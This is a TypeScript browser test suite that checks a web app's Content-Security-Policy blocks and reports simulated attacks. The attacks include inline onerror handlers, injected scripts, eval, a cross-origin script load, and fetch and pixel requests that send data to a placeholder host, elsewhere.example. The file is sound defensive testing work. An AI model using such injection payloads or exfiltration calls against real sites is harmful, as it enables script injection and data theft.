/*
 * Checks in a real browser that the built app's Content-Security-Policy holds and that its
 * refusals are reported. The first group shares one phone, opened with allowCspViolations because
 * its tests provoke refusals: it reads the policy from the page, then makes each of the ATTEMPTS
 * and waits for the matching entry in phone.cspViolations. The policy test expects that list to be
 * empty, so it has to run before the attempts. The last group opens a phone without the option and
 * expects its close() to reject.
 */
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
import { catalogs } from '../src/language/catalogs';
import { openPhone, type Phone } from './phone';

async function openBuiltApp(phone: Phone): Promise<Page> {
  const { page } = phone;
  await page.route(/^https?:\/\/(?!127\.0\.0\.1)/, (route) => route.abort());
  await page.goto(inject('appUrl'));
  await page.locator('ion-tab-bar').getByText(catalogs.fr.map.map).waitFor();
  return page;
}

/**
 * "script-src 'self'; img-src 'self' data:;" gives script-src → ['self'] and img-src → ['self',
 * data:], with the quotes kept as part of the values. The empty piece after a final semicolon is
 * dropped by the filter.
 */
function directivesOf(policy: string): Map<string, string[]> {
  return new Map(
    policy
      .split(';')
      .map((part) => part.trim().split(/\s+/))
      .filter((words) => words[0])
      .map(([name, ...values]) => [name!, values]),
  );
}

// Each attempt is what injected markup or a hostile script would try; the page flag shows whether
// it ran anyway.
const ATTEMPTS: {
  name: string;
  attempt: (page: Page) => Promise<unknown>;
  /**
   * Tested against the directive the browser reports, which can be narrower than the one in the
   * policy: a script element is reported as script-src-elem, a handler as script-src-attr. The
   * script patterns therefore have no end anchor.
   */
  directive: RegExp;
  blocked: RegExp;
}[] = [
  {
    name: 'an inline event handler in markup',
    attempt: (page) =>
      page.evaluate(() => {
        const holder = document.createElement('div');
        // The picture can't load, so its error handler would run if the policy let it. A script
        // tag set through innerHTML would prove nothing, since browsers don't run those.
        holder.innerHTML = '<img src="/nowhere.png" onerror="window.__attackRan = true">';
        document.body.append(holder);
      }),
    directive: /^script-src/,
    blocked: /^inline$/,
  },
  {
    name: 'an inline script element',
    attempt: (page) =>
      page.evaluate(() => {
        // A script built with createElement does run when inserted, so only the policy stands in
        // its way.
        const script = document.createElement('script');
        script.textContent = 'window.__attackRan = true';
        document.head.append(script);
      }),
    directive: /^script-src/,
    blocked: /^inline$/,
  },
  {
    name: 'a script from another origin',
    attempt: (page) =>
      page.evaluate(() => {
        const script = document.createElement('script');
        // The phone's route would abort this request as well, so the unset flag alone proves
        // little here; the report shows that the policy refused it.
        script.src = 'https://elsewhere.example/attack.js';
        document.head.append(script);
      }),
    directive: /^script-src/,
    blocked: /^https:\/\/elsewhere\.example\/attack\.js$/,
  },
  {
    name: 'eval',
    attempt: (page) =>
      // Later, from the page's own timer: code run by the test driver itself may eval freely.
      page.evaluate(() => {
        setTimeout(() => {
          try {
            // Called through the comma, eval runs in the global scope. The evaluate call returns
            // before this timer fires, which the polling in the test allows for.
            (0, eval)('window.__attackRan = true');
          } catch {
            // Refused: the report is what the test reads.
          }
        });
      }),
    directive: /^script-src/,
    blocked: /^eval$/,
  },
  {
    name: 'sending stored data to another origin',
    // The refusal rejects the fetch; the catch keeps that from failing the evaluate call.
    attempt: (page) =>
      page.evaluate(() =>
        fetch('https://elsewhere.example/collect?data=1', { method: 'POST' }).catch(() => null),
      ),
    directive: /^connect-src$/,
    blocked: /^https:\/\/elsewhere\.example\/collect/,
  },
  {
    name: 'a picture from another origin',
    attempt: (page) =>
      page.evaluate(() => {
        const image = new Image();
        image.src = 'https://elsewhere.example/pixel.gif?data=1';
        document.body.append(image);
      }),
    directive: /^img-src$/,
    blocked: /^https:\/\/elsewhere\.example\/pixel\.gif/,
  },
  {
    name: 'a style attribute in markup',
    attempt: (page) =>
      page.evaluate(() => {
        const holder = document.createElement('div');
        // Has to come from markup: styles set through element.style are not subject to the policy.
        holder.innerHTML = '<p style="position:fixed;inset:0;background:red">covered</p>';
        document.body.append(holder);
      }),
    directive: /^style-src-attr$/,
    blocked: /^inline$/,
  },
  {
    name: 'a plug-in object',
    attempt: (page) =>
      page.evaluate(() => {
        const holder = document.createElement('div');
        // The address is the app's own, which 'none' refuses all the same. The report gives it in
        // full, so the pattern is anchored only at its end.
        holder.innerHTML = '<object data="/nowhere.swf"></object>';
        document.body.append(holder);
      }),
    directive: /^object-src$/,
    blocked: /nowhere\.swf$/,
  },
];

describe('the Content-Security-Policy of the built app', () => {
  let phone: Phone;
  let page: Page;
  beforeAll(async () => {
    phone = await openPhone({ allowCspViolations: true });
    page = await openBuiltApp(phone);
  });
  afterAll(async () => {
    // The phone is undefined if opening it failed in beforeAll.
    await phone?.close();
  });

  it('is the page’s first rule: scripts from the app only, connections to the simulator', async () => {
    const policy = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    const directives = directivesOf(policy ?? '');
    expect(directives.get('script-src')).toEqual(["'self'"]);
    expect(directives.get('object-src')).toEqual(["'none'"]);
    // Other sources may stand beside the simulator here, while script-src, object-src and
    // default-src must match exactly.
    expect(directives.get('connect-src')).toContain(new URL(inject('simulatorUrl')).origin);
    expect(directives.get('default-src')).toEqual(["'self'"]);
    expect(policy).not.toContain('unsafe-eval');
    // Ahead of every script and style sheet, or those would load before it applies.
    const order = await page.evaluate(() =>
      [...document.head.children].map((el) => el.getAttribute('http-equiv') ?? el.tagName),
    );
    const at = order.indexOf('Content-Security-Policy');
    // Without this check a missing policy would give -1, and slice(0, -1) would then test the
    // wrong elements. For META, the policy, SCRIPT, the position is 1 and only META comes before
    // it.
    expect(at).toBeGreaterThanOrEqual(0);
    expect(order.slice(0, at)).not.toContain('SCRIPT');
    expect(order.slice(0, at)).not.toContain('LINK');
    // The app itself got this far without a single refusal.
    expect(phone.cspViolations).toEqual([]);
  });

  it.each(ATTEMPTS.map((a) => [a.name, a] as const))(
    'refuses and reports %s',
    async (_name, { attempt, directive, blocked }) => {
      // The page is shared by all the attempts, so a flag left by an earlier one must not count
      // against this one.
      await page.evaluate(() => delete (window as { __attackRan?: boolean }).__attackRan);
      // Only reports added from this index on belong to this attempt.
      const before = phone.cspViolations.length;
      await attempt(page);
      await expect
        .poll(() => phone.cspViolations.slice(before), { timeout: 5000 })
        .toContainEqual(
          expect.objectContaining({
            directive: expect.stringMatching(directive),
            blockedURI: expect.stringMatching(blocked),
          }),
        );
      // Read after the report has arrived, when the attempt has had its chance to run.
      expect(await page.evaluate(() => (window as { __attackRan?: boolean }).__attackRan)).toBe(
        undefined,
      );
    },
  );
});

describe('a journey’s phone', () => {
  it('fails on closing when the policy refused anything, naming the directive and what it refused', async () => {
    const phone = await openPhone();
    try {
      const page = await openBuiltApp(phone);
      // Reported in a page that is then left: the count survives reloads.
      await page.evaluate(() => fetch('https://elsewhere.example/leak').catch(() => null));
      // The report comes a moment after the refusal; a reload before it would lose it.
      await expect.poll(() => phone.cspViolations.length, { timeout: 5000 }).toBe(1);
      await page.reload();
      await page.locator('ion-tab-bar').getByText(catalogs.fr.map.map).waitFor();
    } catch (error) {
      // Closing may reject too, because of the refusal; that is swallowed so that the first error
      // is the one shown.
      await phone.close().catch(() => undefined);
      throw error;
    }
    // Outside the try block, because here the rejection is the expected result. The count of 1
    // relies on the poll above having seen exactly one report.
    await expect(phone.close()).rejects.toThrow(
      /refused 1:\nconnect-src refused https:\/\/elsewhere\.example\/leak/,
    );
  });
});
